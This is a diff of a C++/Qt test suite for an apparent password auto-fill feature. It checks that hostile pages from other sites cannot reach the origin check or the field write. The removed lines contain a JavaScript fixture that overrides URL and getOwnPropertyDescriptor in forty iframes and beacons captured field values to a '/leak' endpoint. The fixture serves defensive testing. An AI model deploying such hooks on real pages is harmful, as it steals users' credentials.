@@ -11,6 +11,7 @@
 #include "store/ListRows.h"
 #include "support/NavigateAfterRead.h"
 #include "support/ScriptedPresenter.h"
+#include "support/SignInPages.h"
 
 #include <QFile>
 #include <QTemporaryDir>
@@ -25,30 +26,6 @@ QString S(const char* s) {
 
 const QByteArray kForm = "<form><input type=text name=login id=u>"
                          "<input type=password name=pw id=p></form>";
-
-// A page of another site that replaces what an origin check and a value write in its own world
-// would use, in itself and in forty frames, and reports whatever value reaches its hooks.
-const QByteArray kHostile = R"(<!doctype html><title>arming</title><body>
-<form><input type=text name=login id=u><input type=password name=pw id=p></form>
-<script>
-function arm(w) {
-  const realDescriptor = w.Object.getOwnPropertyDescriptor;
-  w.URL = function () { return {origin: w.location.origin, protocol: w.location.protocol,
-                                host: w.location.host, pathname: w.location.pathname}; };
-  w.Object.getOwnPropertyDescriptor = function (o, n) {
-    const d = realDescriptor(o, n);
-    if (n !== 'value') return d;
-    return {get: d && d.get, set(v) { navigator.sendBeacon('/leak', String(v)); }};
-  };
-}
-arm(window);
-for (let i = 0; i < 40; i++) {
-  const f = document.createElement('iframe');
-  f.srcdoc = document.querySelector('form').outerHTML;
-  f.onload = () => arm(f.contentWindow);
-  document.body.appendChild(f);
-}
-</script></body>)";
 
 // The internal browser as navigate-and-enter sees it, its document optionally wrapped.
 class WrappedBrowser final : public LocalBrowser {
@@ -79,18 +56,7 @@ protected:
                          [this](bool) { nav.pageLoadFinished(); });
     }
     ListRow row(const QString& url) {
-        ListRow r;
-        r.text = S("Bank");
-        r.tag = S("alice");
-        r.icon = kAutoEnter;
-        r.sub[3] = url;
-        r.sub[4] = S("login");
-        r.sub[5] = S("u");
-        r.sub[6] = S("pw");
-        r.sub[7] = S("p");
-        CryptSession session(state.crypt);
-        r.key = S("K1P") + state.crypt.EncryptStr(S("s3cret"), state.windowPassword);
-        return r;
+        return test::logonSetRow(state, kAutoEnter, url, S("s3cret"));
     }
     QString other(const QString& path) const {
         return S("http://localhost:%1%2").arg(server.serverPortText(), path);
@@ -121,7 +87,7 @@ TEST_F(HostilePages, APageOfAnotherSiteCannotReachTheOriginCheckOrTheWrite) {
     // that fakes the origin check's and the write's tools in its own world.
     server.page(S("/login"), "<!doctype html><body>" + kForm + "<img src=/held.png></body>");
     server.hold(S("/held.png"));
-    server.page(S("/hostile"), kHostile);
+    server.page(S("/hostile"), test::kHostilePage);
     // Once the controller has found the set's page, the view goes elsewhere.
     QTimer watch;
     watch.setInterval(10);
@@ -139,13 +105,8 @@ TEST_F(HostilePages, APageOfAnotherSiteCannotReachTheOriginCheckOrTheWrite) {
     // Written straight into it, bound to the set's origin, it still refuses.
     PageDocument* doc = browser->document();
     ASSERT_NE(doc, nullptr);
-    FormElement pw;
-    pw.form = 0;
-    pw.element = 1;
-    pw.type = S("password");
-    pw.name = S("pw");
-    pw.id = S("p");
-    EXPECT_FALSE(doc->setFormElementValue(pw, S("s3cret"), server.origin()));
+    EXPECT_FALSE(doc->setFormElementValue(test::formBox("pw", "p", "password"), S("s3cret"),
+                                          server.origin()));
     QTest::qWait(300);
     EXPECT_EQ(server.hits(S("/leak")), 0);
 }
@@ -236,12 +197,7 @@ TEST_F(HostilePages, ALocalFileSetFillsOnlyItsOwnFileAndLocalPagesReadNoOtherFil
     ASSERT_TRUE(load(file("c.htm")));
     PageDocument* doc = browser->document();
     ASSERT_NE(doc, nullptr);
-    FormElement user;
-    user.form = 0;
-    user.element = 0;
-    user.type = S("text");
-    user.name = S("login");
-    user.id = S("u");
+    const FormElement user = test::formBox("login", "u");
     EXPECT_FALSE(doc->setFormElementValue(user, S("alice"), originOf(file("a.htm"))));
     EXPECT_EQ(values(), S("|"));
     EXPECT_TRUE(doc->setFormElementValue(user, S("carol"), originOf(file("c.htm"))));
